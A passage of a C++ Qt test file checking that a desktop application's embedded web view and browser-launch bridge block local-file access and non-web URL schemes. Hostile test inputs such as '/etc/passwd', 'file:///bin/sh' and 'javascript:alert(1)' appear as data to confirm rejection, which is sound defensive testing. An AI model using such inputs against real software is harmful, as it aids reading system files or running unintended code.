        EXPECT_EQ(server.Count("/leak"), 0);
        if (!c.runs) {
            EXPECT_EQ(server.Count("/ran"), 0) << "a page loaded a file outside the web content";
        }
    }
}

// What the web content and the control page's own content need still works: content with a web
// base keeps it, content with any other base runs at the content scheme, large content arrives
// whole, and the wrappers load web pages and the installed content's files.
TEST(WebViewWidget, APagesOwnContentStillLoads) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    FixtureServer server;
    const QString content = fixture.sandbox.InstallFolder(QStringLiteral("Content"));
    {
        QFile file(content + "/page.html");
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("<html><head><title>installed</title></head><body></body></html>");
    }
    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
    pane.resize(400, 300);
    QObject* wrapper = pane.GetWebViewWrapper();
    QWebEnginePage* page = pane.View()->page();
    const QByteArray padding(3 << 20, 'x');
    const QString large = "<html><body><p id='p'>" + QString::fromLatin1(padding) +
                          "</p><script>document.title = 'large ' + "
                          "document.getElementById('p').textContent.length;</script></body></html>";

    struct Case {
        const char* slot;
        QString argument;
        QString base;
        QString title;
        QString protocol;
    } cases[] = {
        {"SlotSetContent", "<title>web</title><img src='asset.png'>", server.Url("/dir/"), "web", "http:"},
        {"SlotSetContent", "<title>own</title>", "file:///", "own", "lorvex-content:"},
        {"SlotSetContentBase64", QString::fromLatin1(QByteArray("<title>coded</title>").toBase64()), "",
         "coded", "lorvex-content:"},
        {"SlotSetContent", large, "", "large " + QString::number(padding.size()), "lorvex-content:"},
        {"SlotLoadUrl", server.Url("/next"), "", "", "http:"},
        {"SlotLoadUrl", QUrl::fromLocalFile(content + "/page.html").toString(), "", "installed", "file:"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.title.isEmpty() ? c.argument.toStdString() : c.title.toStdString());
        QSignalSpy finished(wrapper, SIGNAL(SignalFinishedLoading(bool)));
        if (QByteArray(c.slot) == "SlotLoadUrl")
            QMetaObject::invokeMethod(wrapper, c.slot, Q_ARG(QString, c.argument));
        else
            QMetaObject::invokeMethod(wrapper, c.slot, Q_ARG(QString, c.argument),
                                      Q_ARG(QString, "text/html"), Q_ARG(QString, c.base));
        ASSERT_TRUE(finished.wait(15000));
        EXPECT_TRUE(finished.at(0).at(0).toBool());
        QTRY_COMPARE_WITH_TIMEOUT(Evaluate(page, "document.title").toString(), c.title, 5000);
        EXPECT_EQ(Evaluate(page, "location.protocol").toString(), c.protocol);
        // Only the installed content's own pages may read files of their folder.
        EXPECT_EQ(page->settings()->testAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls),
                  c.protocol == "file:");
    }
    // The web base address placed the content's picture on its server.
    EXPECT_EQ(server.Count("/dir/asset.png"), 1);
}

namespace {

class BrowserRecorder : public QObject {
    Q_OBJECT
public:
    QList<QUrl> opened;
public slots:
    void Open(const QUrl& url) { opened.append(url); }
};

class MainWindowStandIn : public QWidget {
    Q_OBJECT
public:
    QStringList calls;
public slots:
    void SlotNewProject() { calls.append("new"); }
    void SlotLoadProject(const QString& path) { calls.append("load " + path); }
    void SlotShowAboutDialog() { calls.append("about"); }
};

} // namespace

TEST(WebAssistant, RecentProjectsAreCleanedAndOnlyThoseOpen) {
    apptest::SettingsSandbox sandbox;
    QTemporaryDir folder;
    const QString first = folder.filePath("first.lvjp"), fourth = folder.filePath("fourth.lvjp");
    for (const QString& path : {first, fourth}) {
        QFile file(path);
        file.open(QIODevice::WriteOnly);
    }
    sandbox.WriteUser("MRU/Project",
                      QStringList{first, folder.filePath("gone.lvjp"), folder.path() + "/", fourth});
    OxelWebAssistant assistant;
    MainWindowStandIn window;
    assistant.SetMainWindow(&window);
    EXPECT_EQ(assistant.getRecentProjects().toStringList(), (QStringList{first, fourth}));
    EXPECT_EQ(sandbox.ReadUser("MRU/Project").toStringList(), (QStringList{first, fourth}));

    assistant.openRecentProject(fourth);
    assistant.openRecentProject(QStringLiteral("/etc/passwd"));
    assistant.openRecentProject(folder.filePath("gone.lvjp"));
    assistant.openProject();
    assistant.newProject();
    assistant.showAboutDialog();
    EXPECT_EQ(window.calls, (QStringList{"load " + fourth, "load ", "new", "about"}));
    EXPECT_EQ(assistant.getProgramWidth(), window.width());
    EXPECT_EQ(assistant.getProgramPlatform(), "x86");
}

TEST(WebAssistant, TheBrowserOpensOnlyWebAddresses) {
    BrowserRecorder recorder;
    for (const char* scheme : {"http", "https", "file", "ftp"})
        QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), &recorder, "Open");
    OxelWebAssistant assistant;
    for (const char* text : {"https://example.invalid/page", "http://example.invalid/", "file:///bin/sh",
                             "/bin/sh", "ftp://example.invalid/", "javascript:alert(1)", "http:relative"})
        assistant.launchBrowser(QString::fromLatin1(text));
    for (const char* scheme : {"http", "https", "file", "ftp"})
        QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
    EXPECT_EQ(recorder.opened,
              (QList<QUrl>{QUrl("https://example.invalid/page"), QUrl("http://example.invalid/")}));
    EXPECT_EQ(QGuiApplication::overrideCursor(), nullptr);
}

#include "WebPanesTest.moc"
